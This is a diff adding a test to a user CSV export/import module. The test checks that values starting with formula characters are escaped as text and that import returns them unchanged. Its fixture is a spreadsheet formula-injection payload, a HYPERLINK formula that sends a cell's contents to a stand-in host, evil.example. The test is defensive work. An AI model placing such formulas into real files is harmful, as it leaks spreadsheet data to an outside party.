@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { parseCSV } from '../csv';
+import { parseCSV, toCSV } from '../csv';
 import { exportCSV, exportFileName, importMessage, readImport, templateCSV, type ExportUser } from './userCsv';
 
 const user = (o: Partial<ExportUser>): ExportUser => ({
@@ -28,6 +28,35 @@ describe('user export', () => {
     expect(text.endsWith('\nwang,n,,,,,正常,,,')).toBe(true);
     // The reader gives back what was written.
     expect(parseCSV(text, { trim: false })[1]).toEqual(['li', '李, "四"', '研发', '', '', 'a\nb', '禁用', '', '', '']);
+  });
+
+  it('writes formula starts as text, and the import reads every value back', () => {
+    const evil = '=HYPERLINK("http://evil.example/?"&A2,"点我")';
+    const users = [
+      user({ account: 'f1', name: evil, dept_name: '@研发', mobile: '+86 138', email: '-x@y.z', job: "'=保留" }),
+      user({ account: '-acc', name: '\tlead', mobile: '-5' }),
+    ];
+    const text = exportCSV(users, 'zh-CN', true);
+    const lines = text.split('\n');
+    expect(lines[1]).toBe(`f1,"'=HYPERLINK(""http://evil.example/?""&A2,""点我"")",'@研发,'+86 138,'-x@y.z,''=保留,正常,,,`);
+    expect(lines[2]).toBe("'-acc,'\tlead,,-5,,,正常,,,");
+    const rows = parseCSV(text, { trim: false }).slice(1);
+    expect(rows.map((r) => r.slice(0, 6))).toEqual(
+      users.map((u) => [u.account, u.name, u.dept_name, u.mobile, u.email, u.job]),
+    );
+    // The same values in an import file's columns come back as they were
+    // (the import trims white space at the edges).
+    const file = [
+      ['账号', '姓名', '密码', '部门名称', '手机', '邮箱', '职位'],
+      ...users.map((u) => [u.account, u.name, 'pw', u.dept_name, u.mobile, u.email, u.job]),
+    ];
+    const r = readImport('u.csv', toCSV(file, { bom: true }), true);
+    expect(r).toEqual({
+      rows: [
+        { account: 'f1', name: evil, password: 'pw', dept_name: '@研发', mobile: '+86 138', email: '-x@y.z', job: "'=保留" },
+        { account: '-acc', name: 'lead', password: 'pw', dept_name: '', mobile: '-5', email: '', job: '' },
+      ],
+    });
   });
 
   it.each([
